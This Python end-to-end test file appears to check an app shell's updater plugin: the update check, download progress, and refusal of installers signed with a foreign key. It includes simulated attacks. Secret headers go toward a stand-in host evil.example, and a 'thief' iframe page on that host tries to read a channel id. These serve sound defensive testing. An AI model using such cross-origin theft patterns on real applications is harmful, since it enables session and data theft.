"""The update service's page commands from a page of the service, against the
local HTTPS service: the check with the page's options, a download whose
progress comes through a channel, and the refusals of install and of a
download whose signature is not the build's. The build's own key has no
secret half, so no download here can verify and nothing is installed."""

import base64
import json
import os
import subprocess

import harness
from harness import check, page
from inbox import Inbox

INSTALLER = os.urandom(300 * 1024)
NOTES = "Correções — ação"
PUB_DATE = "2026-12-01T10:00:00Z"
OTHER_KEY = "The signature was created with a different key than the one provided"


def signed(tmp, data):
    """The base64 text of a minisign signature of `data` by a key made here."""
    folder = tmp / "update-key"
    folder.mkdir()
    pub, sec, blob = folder / "k.pub", folder / "k.sec", folder / "installer.bin"
    subprocess.run(["minisign", "-G", "-W", "-p", pub, "-s", sec], check=True,
                   capture_output=True, timeout=30)
    blob.write_bytes(data)
    subprocess.run(["minisign", "-S", "-s", sec, "-m", blob, "-x", f"{blob}.minisig"],
                   check=True, capture_output=True, timeout=30)
    return base64.b64encode((folder / "installer.bin.minisig").read_bytes()).decode()


ELSEWHERE = "https://evil.example/download/tavro-9.0.0.bin"
PLAIN = "http://evil.example/download/tavro-9.0.0.bin"


def manifest(signature):
    def entry(url):
        return {"url": url, "signature": signature}
    return {"version": "v9.0.0", "notes": NOTES, "pub_date": PUB_DATE,
            "platforms": {"e2e-target": entry(harness.ORIGIN + "/download/tavro-9.0.0.bin"),
                          "e2e-elsewhere": entry(ELSEWHERE), "e2e-plain": entry(PLAIN)}}


SERVICE_PAGE = """
const shell = window.TavroShell;
const results = {};
const update = await attempt('plugin:updater|check',
    {headers: {'X-Canal': 'beta'}, timeout: 60000, target: 'e2e-target'});
results.check = update;
results.checkKeys = update.ok && update.value ? Object.keys(update.value) : null;
results.missingTarget = await attempt('plugin:updater|check', {target: 'nope'});

if (update.ok && update.value) {
  const rid = update.value.rid;
  const messages = [];
  const channel = new shell.core.Channel((message) => messages.push(message));
  results.download = await attempt('plugin:updater|download', {rid, onEvent: channel});
  // The channel has said all it will say once its end has been read.
  const started = Date.now();
  while (!messages.some((m) => m.event === 'Finished') && Date.now() - started < 30000) {
    await new Promise((r) => setTimeout(r, 25));
  }
  results.messages = messages;
  results.install = await attempt('plugin:updater|install', {updateRid: rid, bytesRid: 999999});
  // The failed download left the offer; download_and_install uses it up.
  const more = [];
  results.downloadAndInstall = await attempt('plugin:updater|download_and_install',
      {rid, onEvent: new shell.core.Channel((m) => more.push(m))});
  results.again = await attempt('plugin:updater|download_and_install',
      {rid, onEvent: new shell.core.Channel(() => {})});
  // The page API's own shape of the same steps.
  const api = await shell.updater.check({headers: [['X-Canal', 'api']], target: 'e2e-target'});
  results.apiVersion = api && api.version;
  const apiMessages = [];
  try {
    await api.downloadAndInstall((m) => apiMessages.push(m.event));
    results.api = 'installed';
  } catch (error) {
    results.api = error;
  }
  results.apiMessages = apiMessages;
}

// The page's headers are for the update service alone: a download from
// another origin gets none of them, and one over plain http is not made.
const secrets = {'Authorization': 'Bearer segredo', 'Cookie': 'sessao=1', 'X-Canal': 'beta'};
for (const [key, target] of [['elsewhere', 'e2e-elsewhere'], ['plain', 'e2e-plain']]) {
  const offer = await attempt('plugin:updater|check', {headers: secrets, target});
  results[key] = offer.ok && offer.value
      ? await attempt('plugin:updater|download', {rid: offer.value.rid,
          onEvent: new shell.core.Channel(() => {}), headers: {'Authorization': 'Bearer mais'}})
      : offer;
}

// A frame of another origin inside this page learns a channel's id and tries
// to read it: the shell judges the read by the frame's own origin.
const kept = new shell.core.Channel(() => {});
JSON.stringify({kept});  // starts this page's reading, which the shell holds
await new Promise((r) => setTimeout(r, 200));
const frame = document.createElement('iframe');
const answered = new Promise((resolve) => window.addEventListener('message', (event) => {
  if (event.origin === 'https://evil.example') resolve(event.data);
}));
frame.src = 'https://evil.example/thief';
frame.onload = () => frame.contentWindow.postMessage(kept.id, 'https://evil.example');
document.body.appendChild(frame);
results.thief = await Promise.race([answered,
    new Promise((r) => setTimeout(() => r('no answer'), 20000))]);
await report('updates', results);
"""

THIEF_PAGE = """
const result = await new Promise((resolve) => window.addEventListener('message', async (event) => {
  resolve(await attempt('plugin:__channel__|fetch', {id: event.data}));
}));
window.parent.postMessage(result, 'https://app.tavro.example');
"""


def main(sandbox):
    cases = harness.Cases()
    service = sandbox.service
    inbox = Inbox(service)
    document = manifest(signed(sandbox.tmp, INSTALLER))
    manifest_requests = []

    def latest(request):
        manifest_requests.append(dict(request.headers))
        return 200, {"Content-Type": "application/json"}, json.dumps(document).encode()

    service.route("/download/latest.json", latest)
    service.route("/download/tavro-9.0.0.bin",
                  lambda request: (200, {"Content-Type": "application/octet-stream"}, INSTALLER))
    elsewhere_requests = []

    def elsewhere(request):
        elsewhere_requests.append({k.lower(): v for k, v in request.headers.items()})
        return 200, {"Content-Type": "application/octet-stream"}, INSTALLER

    service.route("evil.example/download/tavro-9.0.0.bin", elsewhere)
    plain = harness.PlainSite(80)
    service.page("/login", page(SERVICE_PAGE))
    service.page("evil.example/thief", page(THIEF_PAGE))
    service.start()
    sandbox.start_shell()
    try:
        results = inbox.get("updates", timeout=120)
    finally:
        plain.stop()

    with cases.case("check sends the page's headers and answers the offer, keys in order"):
        check(results["check"]["ok"], results["check"])
        check(results["checkKeys"] == ["rid", "currentVersion", "version", "date", "body",
                                       "rawJson"], results["checkKeys"])
        value = results["check"]["value"]
        check(value["version"] == "9.0.0" and value["currentVersion"] == "0.1.2", value)
        check(value["date"] == PUB_DATE and value["body"] == NOTES, value)
        check(value["rawJson"] == document, value["rawJson"])
        check(any(h.get("X-Canal") == "beta" for h in manifest_requests), manifest_requests)

    with cases.case("a target the manifest does not list fails with its own text"):
        check(results["missingTarget"] == {
            "ok": False, "type": "string",
            "error": "the platform `nope` was not found in the response `platforms` object"},
            results["missingTarget"])

    with cases.case("download reports through its channel, then fails on the foreign key"):
        check(results["download"]["ok"] is False, results["download"])
        check(results["download"]["error"] == OTHER_KEY, results["download"])
        messages = results["messages"]
        check(messages[0] == {"event": "Started", "data": {"contentLength": len(INSTALLER)}},
              messages[:1])
        check(messages[-1] == {"event": "Finished"}, messages[-1:])
        progress = messages[1:-1]
        check(progress and all(m["event"] == "Progress" for m in progress), messages)
        check(sum(m["data"]["chunkLength"] for m in progress) == len(INSTALLER), progress)

    with cases.case("install and download_and_install refuse what they cannot use"):
        check(results["install"]["error"] == "resource id 999999 is invalid", results["install"])
        check(results["downloadAndInstall"]["error"] == OTHER_KEY, results["downloadAndInstall"])
        rid = results["check"]["value"]["rid"]
        check(results["again"]["error"] == f"resource id {rid} is invalid", results["again"])

    with cases.case("the page API's update object runs the same commands"):
        check(results["apiVersion"] == "9.0.0", results)
        check(results["api"] == OTHER_KEY, results["api"])
        check(results["apiMessages"][:1] == ["Started"] and
              results["apiMessages"][-1:] == ["Finished"], results["apiMessages"])
        check(any(h.get("X-Canal") == "api" for h in manifest_requests), manifest_requests)

    with cases.case("a download on another origin gets none of the page's headers"):
        check(results["elsewhere"].get("error") == OTHER_KEY, results["elsewhere"])
        check(len(elsewhere_requests) == 1, elsewhere_requests)
        sent = elsewhere_requests[0]
        check(not {"authorization", "cookie", "x-canal"} & set(sent), sent)
        check(sent.get("accept") == "application/octet-stream", sent)

    with cases.case("a download over plain http is refused before any request"):
        check(results["plain"].get("error") ==
              f"The update's download URL must use a secure protocol like `https`: {PLAIN}",
              results["plain"])
        check(plain.received.all() == [], plain.received.all())

    with cases.case("a frame of another origin cannot read the page's channel"):
        thief = results["thief"]
        check(isinstance(thief, dict) and thief.get("ok") is False, thief)
        check(thief["error"] == "Command plugin:__channel__|fetch not allowed by ACL", thief)

    service.stop()
    cases.finish()


if __name__ == "__main__":
    harness.run(main)
